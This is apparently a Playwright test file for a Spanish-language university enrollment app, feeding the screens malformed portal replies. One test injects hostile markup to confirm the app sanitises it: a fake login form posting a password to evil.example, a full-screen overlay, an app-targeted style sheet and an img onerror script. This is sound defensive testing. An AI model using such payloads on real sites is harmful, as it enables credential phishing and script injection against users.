/*
 * Feeds the enrollment screens replies of odd shape and checks what they draw from them. A test
 * registers a replacement reply for one named portal call, then opens the screens up to the point
 * where that call is made, so the replacement has to be in place before the navigation that
 * triggers it. Calls without a replacement get the demo portal's own answer. The cases cover
 * missing members, numbers sent as text, entries that are not records, and texts that carry
 * markup.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { APP_ORIGIN, expectMessage, signIn, useApp } from './harness';
import {
  BLACK,
  BLUE,
  ISC,
  openPrograms,
  openSubjects,
  PERIOD,
  pullDown,
  subjectCard,
  titleColor,
  top,
} from './matricula_helpers';

// Replies of unusual shape, injected as they could come from the portal.

const SUBJECT = {
  cod_unidad: 'ISC',
  cod_pensum: '2019',
  cod_materia: 'ISC505',
  nom_materia: 'REDES DE COMPUTADORES',
  num_nivel: 5,
  uni_teorica: 3.0,
  nom_tip_materia: 'OBLIGATORIA',
  ind_mat_temporal: false,
  id_tem_matricula: null,
};

const box = (page: Page) => top(page).getByTestId('creditos-box');

/**
 * Adds the reply before signing in, so the first offer request picks it up; times: 1 limits it to
 * that one request. It waits for the page title and not for a subject card, so callers poll for
 * the box or the cards themselves.
 */
async function offerWith(page: Page, json: unknown, portal: ReturnType<typeof useApp>['portal']): Promise<void> {
  portal.faults.add({ match: 'subjectOffer', body: 'json', json, times: 1 });
  await openPrograms(page);
  await top(page).getByTestId('programa-card').filter({ hasText: ISC }).click();
  await top(page).getByText('Materias', { exact: true }).waitFor();
}

describe('enrollment replies', () => {
  const app = useApp();

  // The state is reached when the credits taken are not below the limit: 17.5 of 18 is open, 18 of
  // 18 is reached, and with both members missing 0 of 0 is reached too. Numbers sent as text are
  // read as numbers, and a text that is no number counts as 0, giving 0 / 18.
  it.each([
    [{ tot_uni_matriculadas: 18, max_uni_matricular: 18 }, '18 / 18', 'reached'],
    [{ tot_uni_matriculadas: 17.5, max_uni_matricular: 18 }, '17.5 / 18', 'open'],
    [{}, '0 / 0', 'reached'],
    [{ tot_uni_matriculadas: '15', max_uni_matricular: '18' }, '15 / 18', 'open'],
    [{ tot_uni_matriculadas: 'N/D', max_uni_matricular: '18' }, '0 / 18', 'open'],
  ])('credits %j: "%s", %s', async (credits, line, state) => {
    const { page, portal } = app;
    // The credit members sit beside response at the top level of the reply, so spreading an empty
    // object leaves both of them out instead of setting them to zero.
    await offerWith(page, { response: [SUBJECT], ...credits }, portal);
    await expect.poll(() => box(page).getAttribute('data-state')).toBe(state);
    expect(await box(page).innerText()).toContain(`Créditos matriculados: ${line}`);
    const hint = box(page).getByText('Has alcanzado el límite de créditos.');
    expect(await hint.count()).toBe(state === 'reached' ? 1 : 0);
    // Reads the colour as drawn, since the browser returns it in rgb form whatever notation the
    // style sheet uses. Green goes with reached and blue with open.
    const border = await box(page).evaluate((el) => getComputedStyle(el).borderTopColor);
    expect(border).toBe(state === 'reached' ? 'rgb(46, 125, 50)' : 'rgb(25, 118, 210)');
  });

  it('draws a group whose texts carry a style sheet and a form inside its card, the app untouched', async () => {
    const { page, portal } = app;
    // Each text exercises something else: bold in the teacher's name, a form and a full-screen
    // fixed box in the timetable, and in the place a style sheet aimed at the app plus an image
    // whose error handler sets a flag.
    const hostile = {
      num_grupo: '01',
      nom_docente: 'Ana <b>Ruiz</b>',
      des_hora:
        'Lunes 7-9<br><form action="https://evil.example/"><input type="password" name="clave" aria-label="Clave">' +
        '<button>Entrar</button></form><div style="position:fixed;inset:0;z-index:99999;background:#000">x</div>',
      nom_sede:
        'Aula 1<style>ion-app{filter:invert(1)} .page-app-bar{display:none}</style><img src=x onerror="window.__ran=1">',
      num_cupo: 3,
      ind_mat_temporal: false,
      cod_unidad: 'ISC',
      cod_pensum: '2019',
      cod_materia: 'ISC505',
      cod_periodo: PERIOD,
    };
    // Takes a snapshot of what the injected markup tries to alter: the filter on the whole app,
    // the display of the app bar and whether the back arrow has any width. It is called before and
    // after the group is drawn.
    const look = () =>
      page.evaluate(() => {
        // Repeats the selection made by top(), because a function evaluated in the browser cannot
        // reach the helpers of the test.
        const shown = [...document.querySelectorAll('.ion-page:not(.ion-page-hidden)')].pop();
        const toolbar = shown?.querySelector('header.page-app-bar');
        const back = shown?.querySelector('button.page-app-bar-back');
        return {
          filter: getComputedStyle(document.querySelector('ion-app') as Element).filter,
          toolbar: toolbar ? getComputedStyle(toolbar).display : null,
          backShown: back ? back.getBoundingClientRect().width > 0 : false,
        };
      });
    await openPrograms(page);
    // Taken on the program list, before any group text has been loaded, so it shows the app as it
    // normally looks.
    const before = await look();
    portal.faults.add({ match: 'subjectGroups', body: 'json', json: { response: [hostile] }, times: 1 });
    await top(page).getByTestId('programa-card').filter({ hasText: ISC }).click();
    await top(page).getByTestId('materia-card').first().click();
    // The injected list holds one group, so the locator needs no filter; with several matches
    // Playwright would refuse the calls on it.
    const card = top(page).getByTestId('grupo-card');
    await card.waitFor();
    await expect.poll(() => card.innerText()).toContain('Aula 1');
    expect(await card.innerText()).toContain('Lunes 7-9');
    // The filter and app bar must equal the earlier snapshot. backShown is set to true here
    // because the snapshot came from a different page, while on this one the arrow has to be
    // visible.
    expect(await look()).toEqual({ ...before, backShown: true });
    // Pins the first snapshot to known values. Without this, two equally altered snapshots would
    // still compare as equal.
    expect(before.filter).toBe('none');
    expect(before.toolbar).toBe('block');
    // Style sheets, forms and inputs must be absent from the drawn texts, and the flag of the
    // image's error handler must never have been set.
    const leftovers = await page.evaluate(() => ({
      styles: document.querySelectorAll('.grupo-html style, .grupo-html form, .grupo-html input').length,
      ran: (window as unknown as { __ran?: number }).__ran !== undefined,
    }));
    expect(leftovers).toEqual({ styles: 0, ran: false });
    // The fixed box in the timetable is held inside its card, not laid over the app.
    const cardBox = await card.boundingBox();
    const overlay = await card.getByText('x', { exact: true }).boundingBox();
    // boundingBox() gives null for an element that is not visible. This line turns that into a
    // failure, and the condition after it narrows the types for the compiler.
    expect(cardBox && overlay).toBeTruthy();
    if (cardBox && overlay) {
      expect(overlay.y).toBeGreaterThanOrEqual(cardBox.y);
      // The half pixel allows for fractional layout. With a card at y 200 and 300 high, the box
      // has to end at 500.5 or above.
      expect(overlay.y + overlay.height).toBeLessThanOrEqual(cardBox.y + cardBox.height + 0.5);
      expect(overlay.width).toBeLessThanOrEqual(cardBox.width);
    }
    // The back arrow on top still works.
    await top(page).getByRole('button', { name: 'Atrás' }).click();
    await top(page).getByTestId('materia-card').first().waitFor();
  });

  it('opens the portal itself from the closing hint', async () => {
    const { page, portal } = app;
    await offerWith(page, { response: [SUBJECT], tot_uni_matriculadas: 18, max_uni_matricular: 18 }, portal);
    // Listening starts before the click and is awaited after it; registering afterwards could miss
    // a window that opens at once.
    const popup = page.waitForEvent('popup');
    await box(page).getByText('Para cerrar matrícula use la web de Velmora Plus').click();
    expect((await popup).url()).toBe(`${APP_ORIGIN}/quenlor`);
    // The hint opens the web, not the summary.
    expect(await top(page).getByText('Materias', { exact: true }).isVisible()).toBe(true);
  });

  it('draws each subject card from its members', async () => {
    const { page, portal } = app;
    // Four entries that must give three cards: a complete record, one without a name, one whose
    // flag is the text 'true', and the bare number 7, which is no record and is left out.
    const json = {
      response: [
        SUBJECT,
        { ...SUBJECT, cod_materia: 'X1', nom_materia: null, ind_mat_temporal: true, uni_teorica: 1.25 },
        {
          ...SUBJECT,
          cod_materia: 'X2',
          nom_materia: 'TEXTO VERDADERO',
          ind_mat_temporal: 'true',
          msg_cju: 'Requiere aprobar el prerrequisito ISC404.',
        },
        7,
      ],
      tot_uni_matriculadas: 3,
      max_uni_matricular: 18,
    };
    await offerWith(page, json, portal);
    const cards = top(page).getByTestId('materia-card');
    await expect.poll(() => cards.count()).toBe(3);
    // The credits value 3.0 is printed without decimals, while 1.25 in the next card keeps both of
    // its own.
    expect(await cards.nth(0).innerText()).toMatch(/Cód: ISC505 - Semestre: 5\s+Créditos: 3 - Tipo: OBLIGATORIA/);
    expect(await titleColor(page, 'REDES DE COMPUTADORES')).toBe(BLACK);
    expect(await cards.nth(1).innerText()).toContain('Sin nombre');
    expect(await cards.nth(1).innerText()).toContain('Créditos: 1.25');
    // Only the boolean true marks a subject as enrolled and turns its title blue. The text 'true'
    // in the third record leaves the title black.
    expect(await titleColor(page, 'Sin nombre')).toBe(BLUE);
    expect(await titleColor(page, 'TEXTO VERDADERO')).toBe(BLACK);
    const notice = subjectCard(page, 'TEXTO VERDADERO').getByText('Requiere aprobar el prerrequisito ISC404.');
    expect(await notice.evaluate((el) => [getComputedStyle(el).color, getComputedStyle(el).fontSize])).toEqual([
      'rgb(198, 40, 40)',
      '12px',
    ]);
  });

  it('keeps the list but redraws the box on a refresh reply without "response"', async () => {
    const { page, portal } = app;
    await openPrograms(page);
    await openSubjects(page, ISC);
    await expect.poll(() => box(page).getAttribute('data-state')).toBe('open');
    // Read before the refresh as the figure to compare with, so the test does not depend on how
    // many subjects the demo portal offers.
    const count = await top(page).getByTestId('materia-card').count();
    // Registered after the first load, so the single use is spent on the refresh. The reply has
    // credits and a message but no list.
    portal.faults.add({
      match: 'subjectOffer',
      body: 'json',
      json: { tot_uni_matriculadas: 18, max_uni_matricular: 18, msg_oferta: 'Oferta actualizada.' },
      times: 1,
    });
    await pullDown(page);
    await expectMessage(page, 'Oferta actualizada.', null);
    // The change from open to reached proves that the reply was taken in, which gives the
    // unchanged card count below its meaning.
    await expect.poll(() => box(page).getAttribute('data-state')).toBe('reached');
    expect(await top(page).getByTestId('materia-card').count()).toBe(count);
  });

  it('reads program records member by member and hands their codes on', async () => {
    const { page, portal } = app;
    // The first record lacks a name, a state and the closing flag, so it shows the fallback texts
    // and opens as not closed. The second sets the flag to true.
    portal.faults.add({
      match: 'enrollmentPrograms',
      body: 'json',
      json: {
        response: [
          { cod_periodo: PERIOD, cod_pensum: '2019', id_alum_programa: 30117 },
          {
            nom_unidad: 'PROGRAMA CERRADO',
            cod_periodo: PERIOD,
            cod_pensum: '2019',
            id_alum_programa: 30117,
            ind_pro_realizado: true,
          },
        ],
      },
    });
    await signIn(page);
    await top(page).locator('.menu-tile', { hasText: 'Matrícula' }).first().click();
    const cards = top(page).getByTestId('programa-card');
    await expect.poll(() => cards.count()).toBe(2);
    // Takes the direct child lines in the order drawn. The fourth is expected to be present but
    // empty for this record.
    const lines = (await cards.nth(0).locator('.matricula-card-text > div').allInnerTexts()).map((t) => t.trim());
    expect(lines).toEqual(['Programa desconocido', `Periodo: ${PERIOD} - Pensum: 2019`, 'Estado: N/A', '']);
    await cards.nth(0).click();
    await top(page).getByTestId('materia-card').first().waitFor();
    expect(await top(page).getByLabel('Matrícula cerrada').count()).toBe(0);
    // Picks the second and third pairs of the query. The numeric program id of the reply goes out
    // as text.
    expect(portal.calls('subjectOffer')[0].query.slice(1, 3)).toEqual([
      ['cod_periodo', PERIOD],
      ['id_alum_programa', '30117'],
    ]);
    await top(page).getByRole('button', { name: 'Atrás' }).click();
    await top(page).getByTestId('programa-card').nth(1).click();
    await top(page).getByTestId('materia-card').first().waitFor();
    // The label may sit on more than one element, so the check asks for at least one.
    await expect.poll(() => top(page).getByLabel('Matrícula cerrada').count()).toBeGreaterThan(0);
    // Going back and opening the second program uses the list already loaded.
    expect(portal.calls('enrollmentPrograms')).toHaveLength(1);
  });

  it('shows "No se encontraron programas." when "response" is not a list', async () => {
    const { page, portal } = app;
    portal.faults.add({ match: 'enrollmentPrograms', body: 'json', json: { response: { nom_unidad: 'X' } } });
    // Goes to the tile directly, because openPrograms waits for a program card and this reply
    // yields none.
    await signIn(page);
    await top(page).locator('.menu-tile', { hasText: 'Matrícula' }).first().click();
    await top(page).getByText('No se encontraron programas.').waitFor();
  });
});
